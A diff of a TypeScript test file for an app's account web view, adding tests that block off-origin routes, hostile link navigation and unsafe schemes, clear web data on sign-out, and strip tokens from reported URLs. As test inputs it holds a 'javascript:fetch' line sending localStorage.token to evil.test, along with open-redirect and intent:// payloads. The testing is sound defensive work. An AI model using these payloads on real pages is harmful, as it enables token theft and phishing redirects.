@@ -109,12 +109,20 @@ describe('account focus', () => {
     ]);
   });
 
-  it('gives the token to no page when the route points outside the account origin', async () => {
-    const platform = setUp();
-    const controller = await focused(platform, '@evil.test/steal');
-    expect(controller.pageAddress).toBe(`${H5}@evil.test/steal`);
-    expect(controller.pageSetup).toMatchObject({ trustedOrigin: null, storage: [], cookies: [] });
-  });
+  it.each([
+    ['/account/devices', `${H5}/account/devices`],
+    ['@evil.test/steal', `${H5}/account`],
+    ['//evil.test/steal', `${H5}/account`],
+    ['.evil.test/steal', `${H5}/account`],
+  ])(
+    'for the link path %s shows %s with the set-up of the account origin',
+    async (webUrl, address) => {
+      const platform = setUp();
+      const controller = await focused(platform, webUrl);
+      expect(controller.pageAddress).toBe(address);
+      expect(controller.pageSetup.trustedOrigin).toBe(H5);
+    },
+  );
 });
 
 describe('account page messages', () => {
@@ -192,7 +200,9 @@ describe('account page messages', () => {
     controller.blur();
     expect(controller.getState().pageReleased).toBe(true);
     controller.focus();
-    expect(controller.getState()).toMatchObject({ pageReleased: false, loading: true });
+    expect(controller.getState()).toMatchObject({ pageReleased: true, loading: true });
+    await flush();
+    expect(controller.getState()).toMatchObject({ pageReleased: false, loading: false });
   });
 
   it('navigates the page through a script that keeps the address intact', async () => {
@@ -206,6 +216,35 @@ describe('account page messages', () => {
     const page = pageSandbox();
     page.run(scripts[0]);
     expect(page.window.location.href).toBe(href);
+  });
+
+  it.each([
+    'javascript:fetch("https://evil.test/?"+localStorage.token)',
+    'https://evil.test/phish',
+    `${H5}.evil.test/account`,
+    'http://store.example.com/account',
+    'intent://x#Intent;end',
+  ])('does not navigate the page to %s', async (href) => {
+    const platform = setUp();
+    const controller = await focused(platform);
+    const scripts: string[] = [];
+    controller.bindPage({ injectJavaScript: (script) => scripts.push(script) });
+    post(controller, { type: '$$router_link', data: { href } });
+    expect(scripts).toEqual([]);
+  });
+
+  it.each([
+    ['https://pay.example.com/checkout', true],
+    ['http://example.com/', true],
+    ['mailto:support@orvane.test', false],
+    ['javascript:alert(1)', false],
+    ['intent://scan/#Intent;scheme=zxing;end', false],
+  ])('sends a link to a new window for %s to the system browser: %s', async (address, opened) => {
+    const platform = setUp();
+    const controller = await focused(platform);
+    controller.onOpenWindow(address);
+    await flush();
+    expect(platform.openedUrls).toEqual(opened ? [address] : []);
   });
 
   it.each([
@@ -291,9 +330,12 @@ describe('sign-out from the account page', () => {
   it('shows the signed-out view at once while the tunnel is stopped', async () => {
     const platform = setUp();
     const controller = await focused(platform);
+    const clears = platform.webData.clears;
     post(controller, { type: 'logout' });
     await flush();
     expect(platform.store.data.has('@token')).toBe(false);
+    // The web views' storage and cookies go with the sign-in.
+    expect(platform.webData.clears).toBe(clears + 1);
     expect(controller.getState()).toMatchObject({
       loading: false,
       currentUser: null,
@@ -327,7 +369,62 @@ describe('sign-out from the account page', () => {
   });
 });
 
+describe('account page views', () => {
+  it("shows a page view only once the web views' storage and cookies are cleared", async () => {
+    const platform = setUp();
+    platform.webData.hold = true;
+    const controller = await focused(platform);
+    expect(platform.webData.clears).toBe(1);
+    expect(controller.getState()).toMatchObject({ loading: false, pageReleased: true });
+    platform.webData.release();
+    await flush();
+    expect(controller.getState().pageReleased).toBe(false);
+
+    // A reload makes a new view, which starts from cleared data too.
+    platform.webData.hold = true;
+    controller.reload();
+    expect(controller.getState()).toMatchObject({ reloadKey: 1, pageReleased: true });
+    expect(platform.webData.clears).toBe(2);
+    platform.webData.release();
+    await flush();
+    expect(controller.getState().pageReleased).toBe(false);
+  });
+
+  it('shows no view when the screen lost focus before the clear ended', async () => {
+    const platform = setUp();
+    platform.webData.hold = true;
+    const controller = await focused(platform);
+    controller.blur();
+    platform.webData.release();
+    await flush();
+    expect(controller.getState().pageReleased).toBe(true);
+  });
+
+  it('still shows the page when the clear failed, and says so on the console', async () => {
+    const platform = setUp();
+    platform.webData.failure = new Error('no web view provider');
+    const controller = await focused(platform);
+    expect(controller.getState().pageReleased).toBe(false);
+    expect(platform.log.texts('error').join('\n')).toContain('no web view provider');
+  });
+});
+
 describe('account page loads', () => {
+  it('reports addresses without their query and fragment', async () => {
+    const platform = setUp();
+    const controller = await focused(platform);
+    const url = `${H5}/account/orders?token=tok-1&email=a%40b.test#receipt`;
+    controller.onLoadEnd({ url, loading: false });
+    controller.onLoadError({ url, description: 'net::ERR_FAILED', code: -1 });
+    controller.onHttpError({ url, statusCode: 500 });
+    const reported = JSON.stringify([
+      platform.breadcrumbs,
+      platform.exceptions.map((e) => [String(e.error), e.extra]),
+    ]);
+    expect(reported).toContain(`${H5}/account/orders`);
+    expect(reported).not.toMatch(/tok-1|a%40b|receipt/);
+  });
+
   it('reports each load event and shows the error view until a reload', async () => {
     const platform = setUp();
     const controller = await focused(platform);
